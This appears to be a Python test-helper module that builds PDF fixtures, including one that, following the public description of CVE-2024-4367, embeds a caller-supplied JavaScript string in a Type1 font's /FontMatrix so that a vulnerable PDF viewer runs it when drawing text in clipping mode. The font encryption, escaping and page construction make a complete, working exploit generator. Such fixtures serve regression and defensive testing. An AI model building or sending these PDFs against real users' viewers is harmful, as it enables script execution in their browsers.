"""Small PDF files made by the tests: a blank page, and one whose font
carries script text in its /FontMatrix.

The second follows the public description of CVE-2024-4367: the PDF
script engine that the web engine's viewer carries turns a glyph outline
into JavaScript source, writing the font's matrix into it unchecked. A
Type1 font whose embedded program names no FontMatrix keeps the one of the
font dictionary, and text drawn in a mode that adds to the clipping path
(4 Tr to 7 Tr) makes the viewer compile the glyph's outline, so a
string in that matrix runs as code in the viewer's frame.
"""


def write_pdf(objects):
    """A PDF file of the numbered objects (1 is the catalogue)."""
    out, offsets = b"%PDF-1.4\n", []
    for i, body in enumerate(objects, 1):
        offsets.append(len(out))
        out += b"%d 0 obj\n%s\nendobj\n" % (i, body)
    xref = len(out)
    out += b"xref\n0 %d\n0000000000 65535 f \n" % (len(objects) + 1)
    out += b"".join(b"%010d 00000 n \n" % o for o in offsets)
    out += b"trailer\n<< /Size %d /Root 1 0 R >>\nstartxref\n%d\n%%%%EOF\n" % (len(objects) + 1, xref)
    return out


def stream(data, extra=b""):
    return b"<< /Length %d%s >>\nstream\n%s\nendstream" % (len(data), extra, data)


CATALOGUE = b"<< /Type /Catalog /Pages 2 0 R >>"
PAGES = b"<< /Type /Pages /Kids [3 0 R] /Count 1 >>"


def blank_pdf():
    return write_pdf([CATALOGUE, PAGES, b"<< /Type /Page /Parent 2 0 R /MediaBox [0 0 200 200] >>"])


def _encrypt(plain, key):
    """Type 1 encryption (eexec 55665, charstrings 4330), four lead bytes."""
    out, r = bytearray(), key
    for p in bytes(4) + plain:
        c = p ^ (r >> 8)
        out.append(c)
        r = ((c + r) * 52845 + 22719) & 0xFFFF
    return bytes(out)


def _charstring(*ops):
    """Type 1 charstring bytes: numbers in their short forms, operators as given."""
    out = b""
    for op in ops:
        if isinstance(op, bytes):
            out += op
        elif -107 <= op <= 107:
            out += bytes([op + 139])
        elif 108 <= op <= 1131:
            out += bytes([(op - 108) // 256 + 247, (op - 108) % 256])
        else:
            out += bytes([(-op - 108) // 256 + 251, (-op - 108) % 256])
    return out


HSBW, RMOVETO, RLINETO, CLOSEPATH, ENDCHAR = b"\x0d", b"\x15", b"\x05", b"\x09", b"\x0e"


def _square_font():
    """A Type1 font program with one glyph, a square at "A", and no FontMatrix."""
    glyphs = {b".notdef": _charstring(0, 500, HSBW, ENDCHAR),
              b"A": _charstring(0, 600, HSBW, 50, 0, RMOVETO, 500, 0, RLINETO, 0, 500, RLINETO,
                                -500, 0, RLINETO, CLOSEPATH, ENDCHAR)}
    charstrings = b"".join(b"/%s %d RD %s ND\n" % (name, len(enc), enc)
                           for name, enc in ((n, _encrypt(cs, 4330)) for n, cs in glyphs.items()))
    private = (b"dup /Private 8 dict dup begin\n/RD {string currentfile exch readstring pop} def\n"
               b"/ND {def} def\n/NP {put} def\n/lenIV 4 def\nend\n"
               b"2 index /CharStrings 2 dict dup begin\n" + charstrings + b"end\nend\n"
               b"mark currentfile closefile\n")
    header = (b"%!FontType1-1.0: Square 1.0\n12 dict begin\n/FontName /Square def\n/PaintType 0 def\n"
              b"/FontType 1 def\n/Encoding 256 array\n0 1 255 {1 index exch /.notdef put} for\n"
              b"dup 65 /A put\nreadonly def\ncurrentfile eexec\n")
    return header, _encrypt(private, 55665).hex().encode() + b"\n"


def font_matrix_pdf(script):
    """A page of three squares drawn with a font whose /FontMatrix ends in a
    string that closes the glyph's transform call and runs `script` (one line)."""
    escaped = script.replace("\\", "\\\\").replace("(", "\\(").replace(")", "\\)").encode()
    header, body = _square_font()
    text = b"BT /F1 48 Tf 4 Tr 20 60 Td (AAA) Tj ET"
    return write_pdf([
        CATALOGUE, PAGES,
        b"<< /Type /Page /Parent 2 0 R /MediaBox [0 0 200 200]"
        b" /Resources << /Font << /F1 5 0 R >> >> /Contents 4 0 R >>",
        stream(text),
        b"<< /Type /Font /Subtype /Type1 /BaseFont /Square /FirstChar 65 /LastChar 65 /Widths [600]"
        b" /FontDescriptor 6 0 R /FontMatrix [0.001 0 0 0.001 0 (0\\); " + escaped + b" //)] >>",
        b"<< /Type /FontDescriptor /FontName /Square /Flags 4 /FontBBox [0 0 600 600] /ItalicAngle 0"
        b" /Ascent 600 /Descent 0 /CapHeight 600 /StemV 80 /FontFile 7 0 R >>",
        stream(header + body, b" /Length1 %d /Length2 %d /Length3 0" % (len(header), len(body))),
    ])
